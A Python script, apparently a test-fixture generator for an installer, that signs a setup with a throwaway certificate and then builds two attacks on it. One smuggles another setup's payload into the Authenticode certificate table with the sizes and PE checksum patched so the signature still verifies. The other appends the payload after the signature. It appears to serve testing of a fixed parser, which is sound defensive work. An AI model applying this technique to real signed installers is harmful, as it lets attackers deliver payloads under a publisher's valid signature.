#!/usr/bin/env python3
"""signed_setups.py SETUP OTHER OUTDIR -- a setup signed with a throw-away certificate, and two attacks on it.

    OUTDIR/signed.exe     SETUP signed by osslsigncode with a certificate made here
    OUTDIR/smuggled.exe   signed.exe with OTHER's archive and a trailer for it
                          slipped into the certificate table: the signature's
                          entry, the table's size and the PE checksum grown to
                          cover them, so that the signature still verifies
    OUTDIR/appended.exe   signed.exe with OTHER's archive and trailer appended
                          after the signature
    OUTDIR/cert.pem       the certificate (for osslsigncode verify -CAfile)

OTHER is another setup: its payload is the one an attacker wants installed.
Exits 1 when signing fails or when smuggled.exe does not verify (then the
attack would not be a real one).
"""
import os
import struct
import subprocess
import sys


def run(*args):
    result = subprocess.run(args, stdout=subprocess.PIPE, stderr=subprocess.STDOUT, text=True)
    if result.returncode != 0:
        sys.exit("signed_setups: %s failed:\n%s" % (" ".join(args), result.stdout))
    return result.stdout


def headers(data):
    """File offsets of the checksum and of the certificate directory entry."""
    pe = struct.unpack_from("<I", data, 0x3C)[0]
    optional = pe + 24
    magic = struct.unpack_from("<H", data, optional)[0]
    directories = optional + (112 if magic == 0x20B else 96)
    return optional + 64, directories + 4 * 8


def pe_checksum(data, checksum_at):
    total = 0
    padded = data + b"\0" * (len(data) % 2)
    for i in range(0, len(padded), 2):
        if checksum_at <= i < checksum_at + 4:
            continue
        total += padded[i] | (padded[i + 1] << 8)
        total = (total & 0xFFFF) + (total >> 16)
    return ((total & 0xFFFF) + (total >> 16) + len(data)) & 0xFFFFFFFF


def payload_of(setup):
    """The archive bytes of an unsigned setup: from its trailer's archive position to the trailer."""
    position = struct.unpack_from("<I", setup, len(setup) - 12)[0]
    return setup[position:len(setup) - 12]


def main():
    setup, other, out = sys.argv[1:4]
    os.makedirs(out, exist_ok=True)
    key, cert = os.path.join(out, "key.pem"), os.path.join(out, "cert.pem")
    run("openssl", "req", "-x509", "-newkey", "ec", "-pkeyopt", "ec_paramgen_curve:prime256v1", "-nodes",
        "-keyout", key, "-out", cert, "-subj", "/CN=vnis test publisher", "-days", "2")
    signed_path = os.path.join(out, "signed.exe")
    if os.path.exists(signed_path):
        os.remove(signed_path)
    run("osslsigncode", "sign", "-certs", cert, "-key", key, "-in", setup, "-out", signed_path)
    run("osslsigncode", "verify", "-CAfile", cert, "-in", signed_path)
    signed = open(signed_path, "rb").read()
    checksum_at, entry_at = headers(signed)
    table, size = struct.unpack_from("<II", signed, entry_at)
    assert table + size == len(signed), "the signature does not end the file"

    archive = payload_of(open(other, "rb").read())
    # Inside the table: the old reader took the end record nearest the end
    # of the file and the mode word from the last 4 bytes.
    smuggled = bytearray(signed) + archive
    smuggled += struct.pack("<III", len(signed), 0, 0)
    smuggled += bytes(-len(smuggled) % 8)
    grown = len(smuggled) - table
    struct.pack_into("<I", smuggled, table, grown)
    struct.pack_into("<I", smuggled, entry_at + 4, grown)
    struct.pack_into("<I", smuggled, checksum_at, pe_checksum(bytes(smuggled), checksum_at))
    smuggled_path = os.path.join(out, "smuggled.exe")
    open(smuggled_path, "wb").write(smuggled)
    run("osslsigncode", "verify", "-CAfile", cert, "-in", smuggled_path)

    appended = signed + archive + struct.pack("<III", len(signed), 0, 0)
    open(os.path.join(out, "appended.exe"), "wb").write(appended)


if __name__ == "__main__":
    main()
